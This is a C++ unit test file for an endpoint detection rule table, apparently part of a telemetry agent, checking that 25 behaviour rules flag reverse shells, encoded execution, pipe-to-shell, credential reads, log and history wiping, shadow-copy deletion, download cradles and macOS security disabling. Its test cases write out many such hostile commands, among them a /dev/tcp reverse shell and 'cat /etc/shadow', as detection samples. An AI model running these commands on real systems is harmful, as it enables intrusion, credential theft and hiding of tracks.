/*
 * Checks the rule table through Evaluate, EvaluateConnection and commandRuleIDs, mostly by
 * comparing lists of rule ids with the expected ones. One shared list of commands runs both
 * through the normal path and through commandRuleIDs with little memory, so the two paths are held
 * to the same answers. Command cases use a chain of one process, while name and connection cases
 * mostly put a parent in front of the child. Address cases reuse a chain known to match, so that
 * the address alone decides the result.
 */
#include "internal/telemetry/behavior.h"

#include <gmock/gmock.h>
#include <gtest/gtest.h>

#include <string>
#include <vector>

namespace telemetry {
namespace {

using ::testing::ElementsAre;
using ::testing::ElementsAreArray;
using ::testing::IsEmpty;

// Leaves StartedAt at its default. The command may be omitted where a case depends on image names
// alone.
protocol::ProcessInfo proc(int64_t pid, int64_t ppid, std::string path, std::string command = "") {
  return {.PID = pid, .PPID = ppid, .Path = std::move(path), .Command = std::move(command)};
}

// Keeps the order of the matches, so ElementsAre on the result checks table order as well as
// membership.
std::vector<std::string> ids(const std::vector<Behavior>& matches) {
  std::vector<std::string> out;
  for (const Behavior& b : matches) out.push_back(b.ID);
  return out;
}

// The image name is the neutral "x" and the chain has no parent, so a match can come from the
// command text alone.
std::vector<std::string> commandRules(const std::string& command) {
  return ids(Evaluate({proc(100, 1, "/bin/x", command)}));
}

TEST(Behavior, TableCompilesEveryRule) {
  // The 25 are the 23 command patterns plus the two structural rules, web_shell and
  // office_child_shell.
  EXPECT_EQ(builtinBehaviorCount(), 25u);
  // Each of the 23 patterns has a true hit in CommandPatterns, so a pattern
  // that failed to compile shows there; this checks one match's fields.
  auto m = Evaluate({proc(1, 0, "/bin/sh", "bash -i >& /dev/tcp/203.0.113.5/4444 0>&1")});
  // Stops the test here on a wrong count, since m[0] must not be read from an empty vector.
  ASSERT_EQ(m.size(), 1u);
  // Compares every field. PID is 0 although the process has pid 1, because a rule match keeps the
  // table's value.
  EXPECT_EQ(m[0], (Behavior{"reverse_shell", "Shell inversa", "T1059.004", "critical", true, 0}));
}

// One command and the ids it must yield, in table order; an empty list marks a near miss.
struct commandCase {
  std::string command;
  std::vector<std::string> rules;
};

// For each pattern a true hit and a near miss; commands match case-insensitively.
std::vector<commandCase> commandCases() {
  // A near miss stays close to its hit: "chmod 4755" matches but "chmod 755" lacks the leading 4,
  // and "vantor-agentd" goes one letter past the agent's name. A decoded text sent to a file
  // instead of a shell must not match either.
  return {
      {"nc -e /bin/sh 203.0.113.1 4444", {"reverse_shell"}},
      {"nc -l 4444", {}},
      {"python3 -c 'import socket,os;s=socket.socket();os.dup2(s.fileno(),0)'", {"reverse_shell"}},
      {"echo aGk= | base64 -d | bash", {"encoded_exec"}},
      {"echo aGk= | base64 -d > out.txt", {}},
      {"./xmrig -o stratum+tcp://pool:3333", {"miner"}},
      {"./xmrig -o pool:3333", {}},
      {"curl -s x | sudo bash", {"pipe_to_shell"}},
      {"curl -s x > f; sh f", {}},
      {"systemctl stop vantor-agent", {"disable_security"}},
      {"systemctl stop vantor-agentd", {}},
      {"cat /etc/shadow", {"credential_read"}},
      {"cat /etc/shadows", {}},
      {"history -c", {"history_wipe"}},
      {"history -cl", {}},
      {"rm -f /var/log/system.log", {"log_wipe"}},
      {"rmdir /var/log/x", {}},
      {"echo key >> ~/.ssh/authorized_keys", {"ssh_key_persist"}},
      {"cat ~/.ssh/authorized_keys", {}},
      {"/usr/sbin/useradd bob", {"new_account"}},
      {"echo useradd bob", {}},
      {"chmod 4755 /tmp/x", {"suid_bit"}},
      {"chmod 755 /tmp/x", {}},
      {"insmod rootkit.ko", {"kernel_module"}},
      {"modinfo insmod", {}},
      {"nmap -sS 192.0.2.0/24", {"network_scan"}},
      {"man nmap", {}},
      {"powershell.exe -enc SQBFAFgAIAAoAE4AZQB3AC0ATwBiAGoAZQBjAHQA", {"encoded_powershell"}},
      {"powershell.exe -enc SQBFAFgA", {}},
      {"vssadmin.exe delete shadows /all /quiet", {"shadow_copy_delete"}},
      {"vssadmin list shadows", {}},
      {"certutil.exe -urlcache -split -f http://198.51.100.1/a.exe", {"download_cradle"}},
      {"certutil.exe -hashfile a.exe", {}},
      {"mshta.exe https://198.51.100.1/x.hta", {"lolbin_remote_script"}},
      {"mshta.exe C:\\x.hta", {}},
      {"wevtutil.exe cl Security", {"event_log_clear"}},
      {"wevtutil.exe qe Security", {}},
      {"spctl --master-disable", {"gatekeeper_disable"}},
      {"spctl --status", {}},
      {"xattr -d com.apple.quarantine f", {"quarantine_strip"}},
      {"xattr -c f", {"quarantine_strip"}},
      {"xattr -p com.apple.quarantine f", {}},
      {"launchctl load ~/Library/LaunchAgents/x.plist", {"launch_item_load"}},
      {"launchctl list", {}},
      {"osascript -e 'do shell script \"id\"'", {"osascript_shell"}},
      {"osascript -e 'display dialog \"hi\"'", {}},
      {"CSRUTIL DISABLE", {"macos_security_off"}},
      {"csrutil status", {}},
      // Matches come in table order, not in the order of the text.
      {"curl x | sh; nc -e /bin/sh 10.1.1.1 4444", {"reverse_shell", "pipe_to_shell"}},
      {"", {}},
      {"nc 203.0.113.1 4444 \xff -e /bin/sh", {"reverse_shell"}},
  };
}

TEST(Behavior, CommandPatterns) {
  // An empty rules list demands no match at all, so near misses need no separate check.
  for (const auto& c : commandCases()) EXPECT_THAT(commandRules(c.command), ElementsAreArray(c.rules)) << c.command;
}

// When RE2 has too little memory for the set of patterns, each pattern runs
// by itself, with the same matches.
TEST(Behavior, PatternsRunOneByOneWithoutTheSet) {
  for (const auto& c : commandCases()) {
    // Starts as the opposite of the expected value, so a call that left it untouched would fail
    // the test.
    bool setCompiled = true;
    // 64 * 1024 is 65536 bytes, too little for the set, which forces the fallback.
    EXPECT_THAT(commandRuleIDs(c.command, 64 * 1024, setCompiled), ElementsAreArray(c.rules)) << c.command;
    EXPECT_FALSE(setCompiled);
  }
  // With 8 << 20 bytes (8 MiB) the set must compile; this shows that the flag reports both
  // outcomes.
  bool setCompiled = false;
  EXPECT_THAT(commandRuleIDs("curl -s x | sudo bash", 8 << 20, setCompiled), ElementsAre("pipe_to_shell"));
  EXPECT_TRUE(setCompiled);
}

// A byte that is not UTF-8 (a cut argument, a hostile one) cannot hide the
// rest of the command from a pattern.
TEST(Behavior, InvalidUTF8DoesNotHideAMatch) {
  // The bad byte lies between "nc" and "-e /bin/sh", so the match has to span it. The blank after
  // \xff also ends the hex escape.
  EXPECT_THAT(commandRules("nc 203.0.113.1 4444 \xff -e /bin/sh"), ElementsAre("reverse_shell"));
  // \xc3 opens a two-byte UTF-8 sequence, but a blank follows instead of a continuation byte.
  EXPECT_THAT(commandRules("curl -s \xc3 x | sh"), ElementsAre("pipe_to_shell"));
}

TEST(Behavior, ParentAndChildNames) {
  // Both names must fit: httpd starting ls and launchd starting sh each satisfy one side and must
  // yield nothing. Other rows cover Windows separators and upper-case letters.
  struct Case {
    std::string parent, child;
    std::vector<std::string> rules;
  } cases[] = {
      {"/usr/sbin/httpd", "/bin/sh", {"web_shell"}},
      {"/Applications/Microsoft Word.app/Contents/MacOS/Microsoft Word", "/bin/sh", {"office_child_shell"}},
      {"/usr/sbin/httpd", "/usr/local/bin/Bash", {"web_shell"}},
      {"C:\\Program Files\\Microsoft Office\\WINWORD.EXE", "C:\\Windows\\System32\\cmd.exe", {"office_child_shell"}},
      {"/usr/sbin/httpd", "/bin/ls", {}},
      {"/bin/launchd", "/bin/sh", {}},
  };
  // The parent goes first and its pid 10 is the child's PPID, as in a real chain.
  for (const auto& c : cases) {
    EXPECT_THAT(ids(Evaluate({proc(10, 1, c.parent), proc(11, 10, c.child)})), ElementsAreArray(c.rules))
        << c.parent << " -> " << c.child;
  }
  // A structural rule needs the parent in the chain.
  EXPECT_THAT(Evaluate({proc(11, 10, "/bin/sh")}), IsEmpty());
  EXPECT_THAT(Evaluate({}), IsEmpty());
}

TEST(Behavior, ImageName) {
  EXPECT_EQ(imageName("/usr/local/bin/Bash"), "bash");
  EXPECT_EQ(imageName("C:\\Windows\\CMD.EXE"), "cmd.exe");
  EXPECT_EQ(imageName("Microsoft Word"), "microsoft word");
  // A path that ends in a separator has nothing after it, so the name is empty.
  EXPECT_EQ(imageName("/dir/"), "");
}

TEST(Behavior, Connections) {
  // curl is no script host, so this chain yields the Office behaviour alone, while mshta under
  // Word yields both.
  const Chain excelCurl{proc(10, 1, "/Applications/Microsoft Excel.app/Contents/MacOS/Microsoft Excel"),
                        proc(11, 10, "/usr/bin/curl")};
  const Chain wordMshta{proc(10, 1, "C:\\Office\\winword.exe"), proc(11, 10, "C:\\Windows\\mshta.exe")};
  EXPECT_THAT(ids(EvaluateConnection(excelCurl, "203.0.113.9")), ElementsAre("office_chain_network"));
  EXPECT_THAT(ids(EvaluateConnection(wordMshta, "2001:db8::1")),
              ElementsAre("office_chain_network", "script_host_network"));
  EXPECT_THAT(ids(EvaluateConnection({proc(11, 1, "C:\\Windows\\mshta.exe")}, "8.8.8.8")),
              ElementsAre("script_host_network"));
  // The process itself is not its own Office parent.
  EXPECT_THAT(EvaluateConnection({proc(11, 1, "/usr/bin/curl")}, "8.8.8.8"), IsEmpty());
  EXPECT_THAT(EvaluateConnection({}, "8.8.8.8"), IsEmpty());
  for (const char* address : {"10.0.0.5", "127.0.0.1", "169.254.1.1", "224.0.0.1", "172.16.0.1", "172.31.255.255",
                              "192.168.1.1", "0.0.0.0", "::", "::1", "fe80::1", "fd00::1", "ff02::1",
                              "::ffff:10.0.0.1", "", "not-an-address", "8.8.8.8%eth0"}) {
    EXPECT_THAT(EvaluateConnection(wordMshta, address), IsEmpty()) << address;
  }
  for (const char* address : {"172.32.0.1", "11.0.0.1", "2001:db8::1", "::ffff:8.8.8.8"}) {
    EXPECT_TRUE(publicAddress(address)) << address;
  }
}

}  // namespace
}  // namespace telemetry
